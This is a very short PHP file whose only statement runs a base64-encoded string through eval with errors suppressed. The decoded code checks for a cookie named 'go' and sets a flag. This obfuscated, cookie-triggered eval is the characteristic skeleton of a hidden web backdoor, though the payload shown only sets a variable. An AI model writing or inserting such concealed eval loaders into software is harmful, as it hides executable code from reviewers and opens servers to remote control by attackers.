<?php
@eval(base64_decode('JG1vZGUgPSAneCc7CmlmICgkbW9kZSkgewogICAgJHYgPSBpc3NldCgkX0NPT0tJRVsnZ28nXSkgPyAxIDogMDsKfQo='));
